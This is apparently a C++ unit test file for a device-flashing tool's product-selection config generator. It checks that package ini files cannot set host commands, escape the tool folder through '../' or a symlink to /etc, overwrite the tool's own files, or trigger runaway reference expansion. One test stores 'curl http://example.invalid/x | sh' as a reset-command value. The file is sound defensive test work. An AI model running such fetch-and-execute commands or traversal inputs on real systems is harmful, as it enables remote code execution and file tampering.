// Product selection generation end to end: a tool folder with a package's
// product manager file, the product's base ini files and its overwrite ini.
#include <algorithm>
#include <sys/stat.h>
#include <unistd.h>

#include <algorithm>

#include "LoaderUtil.h"
#include "ProductDeck/ProductDeckClass.h"
#include "RegenTestSupport.h"
#include "SetupArgs/IniFile.h"
#include "SetupArgs/RegenCfg.h"
#include "SharedDefs/ErrorCodes.h"
#include "TestSupport/NestedReferences.h"
#include "TestSupport/ToolDir.h"

namespace {

using namespace regen_test;
using Journal::Level;

std::string Replace(std::string text, const std::string& what, const std::string& with) {
    for (std::size_t at = text.find(what); at != std::string::npos; at = text.find(what, at + with.size()))
        text.replace(at, what.size(), with);
    return text;
}

// The derived overwrite ini path is relative to the working folder.
class CwdScope {
public:
    explicit CwdScope(const std::string& dir) : saved_(fs::current_path()) { fs::current_path(dir); }
    ~CwdScope() { fs::current_path(saved_); }

private:
    fs::path saved_;
};

class ProdSelGen : public GenTest {
protected:
    TestSupport::ToolDirScope tool{dir.Path()};
    CwdScope cwd{dir.Path()};
    std::string prmgr = dir.Path("pkg/pkg_prmgr.json");
    std::string base = dir.Path("pkg/PX_uart.ini");

    ProdSelGen() {
        fs::copy(DataPath("prodsel"), dir.Path(), fs::copy_options::recursive);
        fs::remove(dir.Path("top.ini"));
        fs::remove(dir.Path("merged.golden.ini"));
        Top(ReadString(DataPath("prodsel/top.ini")));
        auto& asso = Asso();
        asso.select_product_support = 1;
        asso.selected_base_inicfg_type = "uart";
        asso.select_ovwr_storcfg = 1;
        ctl.phase = 1;
        ctl.step = 1;
        ctl.mode = 1;
        Select("PX");
    }
    void Select(const std::string& product, bool fromPackage = true) {
        ctl.items.clear();
        ctl.Item("package_info", "selected_product", product);
        if (fromPackage) ctl.Item("package_info", "mvr_prmgrcfg", prmgr);
    }
    int Run() {
        ctl.changed = 0;
        lines.Clear();
        return SetupArgs::RegenCfgFile(args, &ctl);
    }
    // What a reload of the written file hands the next run.
    void Reload() { Asso().selected_base_inicfg_rec = Conf(TopText()).Get("package_info", "selected_base_inicfg_rec"); }
    // Writes text as file and runs: the run is refused with an error line
    // that starts with says and holds why, the top file stays as it was, and
    // file gets its text back.
    void ExpectRefusal(const std::string& file, const std::string& text, const std::string& says,
                       const std::string& why) {
        const std::string before = TopText();
        const std::string was = ReadString(file);
        WriteFile(file, text);
        EXPECT_EQ(Run(), SharedDefs::ParameterError);
        const auto errors = lines.Error();
        const bool named = std::any_of(errors.begin(), errors.end(), [&](const std::string& l) {
            return l.rfind(says, 0) == 0 && l.find(why) != std::string::npos;
        });
        EXPECT_TRUE(named) << ::testing::PrintToString(errors);
        EXPECT_EQ(TopText(), before);
        WriteFile(file, was);
    }
    std::string Golden() const {
        std::string g = ReadString(DataPath("prodsel/merged.golden.ini"));
        g = Replace(g, "@PRMGR_HASH@", SetupArgs::loaders::FileDigestHex(prmgr));
        g = Replace(g, "@BASE_HASH@", SetupArgs::loaders::FileDigestHex(base));
        return Replace(g, "@DIR@", dir.Path());
    }
};

TEST_F(ProdSelGen, MergesOnceThenLeavesTheFileAlone) {
    // A package-to-image load in its product selection step is told of the rewrite.
    args.tLdCallPara->SetP2ICallAssPara();
    args.tLdCallPara->SetP2IPrSelGenLdStep();
    ASSERT_EQ(Run(), 0) << ::testing::PrintToString(lines.Error());
    EXPECT_EQ(TopText(), Golden());
    EXPECT_EQ(ctl.prSelFlag, 1);
    EXPECT_EQ(args.tLdCallPara->ChkP2IPrSelLoadChged(), 1);
    EXPECT_EQ(ctl.finishBits, 1);
    EXPECT_TRUE(lines.Has(Level::Warning, "PrSelGenFrBaseCfg remove old config[oldkey]=gone "));
    EXPECT_TRUE(lines.Has(Level::Debug, "PrSelGenClrCmnSects stale remove"));

    // A second run over the same package and inputs rewrites nothing.
    Reload();
    SetMtime(cfg, 1000);
    ASSERT_EQ(Run(), 0);
    EXPECT_EQ(Mtime(cfg), 1000);
    EXPECT_EQ(ctl.prSelFlag, 0);
    EXPECT_EQ(args.tLdCallPara->ChkP2IPrSelLoadChged(), 0);
    EXPECT_TRUE(lines.Has(Level::Info, "PrSelGenCfgfile update skip"));
    EXPECT_EQ(Files(), (std::vector<std::string>{"config.ini", "pkg", "product_sets"}));
}

TEST_F(ProdSelGen, ProtectedKeysFollowTheBaseIniOnlyWhenItChanged) {
    ASSERT_EQ(Run(), 0);
    Reload();
    // The bench's own port survives while the base ini stays as merged.
    WriteFile(cfg, Replace(TopText(), "line_0_com = COM3", "line_0_com = /dev/ttyACM9"));
    ASSERT_EQ(Run(), 0);
    EXPECT_TRUE(lines.Has(Level::Debug, "PrSelGenFrBaseCfg config[line_0_com] filtered"));
    EXPECT_EQ(ctl.prSelFlag, 0);
    EXPECT_EQ(Conf(TopText()).Get("config", "line_0_com"), "/dev/ttyACM9");

    // An edited base ini overwrites the protected keys.
    WriteFile(base, Replace(ReadString(base), "line_0_com = COM3", "line_0_com = COM4"));
    ASSERT_EQ(Run(), 0);
    EXPECT_EQ(ctl.prSelFlag, 1);
    const auto top = Conf(TopText());
    EXPECT_EQ(top.Get("config", "line_0_com"), "COM4");
    EXPECT_EQ(top.Get("package_info", "selected_base_inicfg_rec"), base + "@hash:" + SetupArgs::loaders::FileDigestHex(base));
}

TEST_F(ProdSelGen, PackageIniFilesSetNoHostCommand) {
    ASSERT_EQ(Run(), 0);
    const auto top = Conf(TopText());
    EXPECT_EQ(top.Get("control", "externreset"), "./bench_reset.sh");
    EXPECT_EQ(top.Get("test", "test_protocol"), "local");
    for (const char* line : {"PrSelGenFrBaseCfg control[externreset] of a package ini not taken, the configuration keeps its own",
                             "PrSelGenFrBaseCfg test[test_protocol] of a package ini not taken, the configuration keeps its own",
                             "ProcOvwrItems control[externreset] of a package ini not taken, the configuration keeps its own",
                             "PrSelGenFrBaseCfg security[ghash]=2 update"})
        EXPECT_TRUE(lines.Has(Level::Warning, line)) << line;

    // The tool's own product files are trusted as configuration.
    auto local = std::make_shared<ProductDeck::ProductDeckClass>();
    auto prod = std::make_shared<ProductDeck::ProductClass>();
    prod->name = "PL";
    prod->tBaseUartIniCfg.base_config_file_path = base;
    local->product_dict["PL"] = prod;
    Asso().tProductDeck = local;
    args.tProductDeck = local;
    Select("PL", false);
    ASSERT_EQ(Run(), 0);
    EXPECT_EQ(Conf(TopText()).Get("control", "externreset"), "curl http://example.invalid/x | sh");
}

// A package's ini files cannot choose where the tool writes: an image or
// header path that resolves outside the tool folder and the regeneration
// folder refuses the generation, naming the key and the path.
TEST_F(ProdSelGen, PackageIniPathsStayInsideTheToolFolder) {
    const std::string outside = fs::path(dir.Path()).parent_path().string() + "/elsewhere.bin";
    const std::string ovwr = dir.Path("product_sets/mvr_products/PX_ovwrcfg_uart.ini");
    const std::string base_text = ReadString(base);
    const std::string ovwr_text = ReadString(ovwr);
    fs::create_symlink("/etc", dir.Path("etc_link"));
    const struct {
        const std::string* file;
        std::string text;
        const char* says;
    } cases[] = {
        // Converted against the base ini's folder: up and out of the tool folder.
        {&base, Replace(base_text, "blpath = img/bl.bin", "blpath = ../../bl.bin"),
         "PrSelGenFrBaseCfg bootloader[blpath]="},
        {&base, Replace(base_text, "syspath = img/sys.bin", "syspath = " + outside),
         "PrSelGenFrBaseCfg system[syspath]="},
        {&base, base_text + "[cp_system]\ncp_syspath = etc_link/cp.bin\n", "PrSelGenFrBaseCfg cp_system[cp_syspath]="},
        {&ovwr, ovwr_text + "[flexfile0]\nfilepath = " + outside + "\n", "ProcOvwrItems flexfile0[filepath]="},
        {&ovwr, ovwr_text + "[system]\nheadpath = /tmp/sys_head.bin\n", "ProcOvwrItems system[headpath]="},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.text);
        ExpectRefusal(*c.file, c.text, c.says, "lies outside the tool folder");
    }
    // Inside the regeneration folder is the package's own place.
    Asso().pkg_bins_regen_targetdir = fs::path(outside).parent_path().string() + "/regen";
    WriteFile(ovwr, ovwr_text + "[flexfile0]\nfilepath = " + Asso().pkg_bins_regen_targetdir + "/nv.bin\n");
    EXPECT_EQ(Run(), 0) << ::testing::PrintToString(lines.Error());
}

// Nor can they name one of the tool's own files as an image or header
// file: the configuration, the product file, the logging configuration, the
// eFuse XML and schema, a program or a library of the tool.
TEST_F(ProdSelGen, PackageIniPathsNameNoFileOfTheTool) {
    const std::string ovwr = dir.Path("product_sets/mvr_products/PX_ovwrcfg_uart.ini");
    const std::string base_text = ReadString(base);
    const std::string ovwr_text = ReadString(ovwr);
    for (const char* name : {"PRMgrCfg.json", "logging.conf", "efuse_config.xml", "efuse_config.xsd"})
        WriteFile(dir.Path(name), "own");
    // The tool folder's programs are the tool's by what stands there, not by
    // their names' looks.
    for (const char* name : {"BurnCore", "romprobe_test", "OtpKit/OtpBuilder"}) {
        fs::create_directories(fs::path(dir.Path(name)).parent_path());
        WriteFile(dir.Path(name), "program");
        fs::permissions(dir.Path(name), fs::perms::owner_all);
    }
    const struct {
        const std::string* file;
        std::string text;
        const char* says;
        const char* own;
    } cases[] = {
        // syspath is taken against the tool folder, blpath against the base ini's.
        {&base, Replace(base_text, "syspath = img/sys.bin", "syspath = config.ini"),
         "PrSelGenFrBaseCfg system[syspath]=", "is the configuration"},
        {&base, Replace(base_text, "syspath = img/sys.bin", "syspath = PRMgrCfg.json"),
         "PrSelGenFrBaseCfg system[syspath]=", "is the product file"},
        {&base, Replace(base_text, "blpath = img/bl.bin", "blpath = ../logging.conf"),
         "PrSelGenFrBaseCfg bootloader[blpath]=", "is the logging configuration"},
        {&base, Replace(base_text, "syspath = img/sys.bin", "syspath = efuse_config.xml"),
         "PrSelGenFrBaseCfg system[syspath]=", "is the eFuse XML"},
        {&base, Replace(base_text, "syspath = img/sys.bin", "syspath = BurnCore"),
         "PrSelGenFrBaseCfg system[syspath]=", "is a program or library of the tool"},
        {&ovwr, ovwr_text + "[system]\nheadpath = " + dir.Path("efuse_config.xsd") + "\n",
         "ProcOvwrItems system[headpath]=", "is the eFuse schema"},
        {&ovwr, ovwr_text + "[flexfile0]\nfilepath = " + dir.Path("romprobe_test") + "\n",
         "ProcOvwrItems flexfile0[filepath]=", "is a program or library of the tool"},
        {&ovwr, ovwr_text + "[flexfile0]\nfilepath = " + dir.Path("OtpKit/OtpBuilder") + "\n",
         "ProcOvwrItems flexfile0[filepath]=", "is a program or library of the tool"},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.text);
        ExpectRefusal(*c.file, c.text, c.says, c.own);
    }
    EXPECT_EQ(ReadString(dir.Path("PRMgrCfg.json")), "own");
    // A plain data file of the tool folder is no program.
    WriteFile(dir.Path("data.bin"), "data");
    WriteFile(base, Replace(base_text, "syspath = img/sys.bin", "syspath = data.bin"));
    EXPECT_EQ(Run(), 0) << ::testing::PrintToString(lines.Error());
}

TEST_F(ProdSelGen, RefusalsLeaveTheFileUnchanged) {
    struct Case {
        const char* product;
        int result;
        const char* line;
    };
    const Case cases[] = {
        {"NOPE", SharedDefs::PkgProdSelectNotFindError, "PrSelGenFrBaseCfg , tProductSel NOPE not  exist"},
        {"../PX", SharedDefs::ParameterError, "PrSelGenProdSelCfg selected_product ../PX cannot name a file"},
        {"a/b", SharedDefs::ParameterError, "PrSelGenProdSelCfg selected_product a/b cannot name a file"},
        {"a\\b", SharedDefs::ParameterError, "PrSelGenProdSelCfg selected_product a\\b cannot name a file"},
        {"", SharedDefs::ParameterError, "PrSelGenProdSelCfg selected_product  cannot name a file"},
    };
    const std::string before = TopText();
    for (const Case& c : cases) {
        Select(c.product);
        ctl.prSelFlag = -7;
        EXPECT_EQ(Run(), c.result) << c.product;
        EXPECT_TRUE(lines.Has(Level::Error, c.line)) << ::testing::PrintToString(lines.Error());
        EXPECT_TRUE(lines.Has(Level::Error, "PrSelGenCfgfile fail"));
        EXPECT_EQ(TopText(), before);
        EXPECT_EQ(ctl.prSelFlag, -7);
    }

    Asso().selected_base_inicfg_type = "UART";
    Select("PX");
    EXPECT_EQ(Run(), SharedDefs::ParameterError);
    EXPECT_TRUE(lines.Has(Level::Error, "PrSelGenProdSelCfg selected_base_inicfg_type UART illegal"));
    EXPECT_EQ(TopText(), before);
}

TEST_F(ProdSelGen, AnUnreadableBaseIniFailsWithoutWriting) {
    fs::remove(base);
    fs::create_directory(base);
    const std::string before = TopText();
    EXPECT_EQ(Run(), SharedDefs::FileNotExistErr);
    EXPECT_EQ(TopText(), before);
}

// A base or overwrite ini of a few hundred bytes whose references would
// expand to gigabytes fails the generation with FileCheckErr and an error
// line naming the file, the section and the key; nothing is written.
TEST_F(ProdSelGen, PackageIniFilesWithRunawayReferencesAreRefused) {
    const std::string nested = TestSupport::NestedReferences("[nested]\n", std::string(64, 'x'));
    ASSERT_LT(nested.size(), 600u);
    const std::string ovwr = dir.Path("product_sets/mvr_products/PX_ovwrcfg_uart.ini");
    for (const std::string& file : {base, ovwr}) {
        SCOPED_TRACE(file);
        const std::string kept = ReadString(file);
        TestSupport::WriteFile(file, ReadString(file) + nested);
        const std::string before = TopText();
        EXPECT_EQ(Run(), SharedDefs::FileCheckErr);
        const auto errors = lines.Error();
        const std::string name = fs::path(file).filename().string();
        EXPECT_TRUE(std::any_of(errors.begin(), errors.end(), [&](const std::string& l) {
            return l.rfind("IniParser read error from cfgfile(", 0) == 0 && l.find(name) != std::string::npos &&
                   l.find(": [nested] v4: references expand beyond 65536 bytes") != std::string::npos;
        })) << ::testing::PrintToString(errors);
        EXPECT_EQ(TopText(), before);
        TestSupport::WriteFile(file, kept);
    }
}

TEST_F(ProdSelGen, SelectionOffChangesNothing) {
    Asso().select_product_support = 0;
    SetMtime(cfg, 1000);
    ASSERT_EQ(Run(), 0);
    EXPECT_EQ(Mtime(cfg), 1000);
    EXPECT_EQ(ctl.prSelFlag, 0);
    EXPECT_TRUE(lines.Has(Level::Debug, "PrSelGenProdSelCfg skip, GetSelProdSupport False."));
}

// A base ini that is no regular file is refused at once with an error that
// names it, and the configuration stays as it was.
TEST_F(ProdSelGen, BaseIniThatIsNoRegularFile) {
    const std::string before = TopText();
    const auto refused = [&] {
        const int ret = Run();
        const auto errors = lines.Error();
        return ret == SharedDefs::FileNotExistErr && std::any_of(errors.begin(), errors.end(), [&](const std::string& l) {
                   return l.find(base) != std::string::npos;
               });
    };
    fs::remove(base);
    ASSERT_EQ(::mkfifo(base.c_str(), 0600), 0);
    EXPECT_TRUE(refused());
    fs::remove(base);
    fs::create_symlink("/dev/zero", base);
    EXPECT_TRUE(refused());
    EXPECT_EQ(TopText(), before);
}

} // namespace
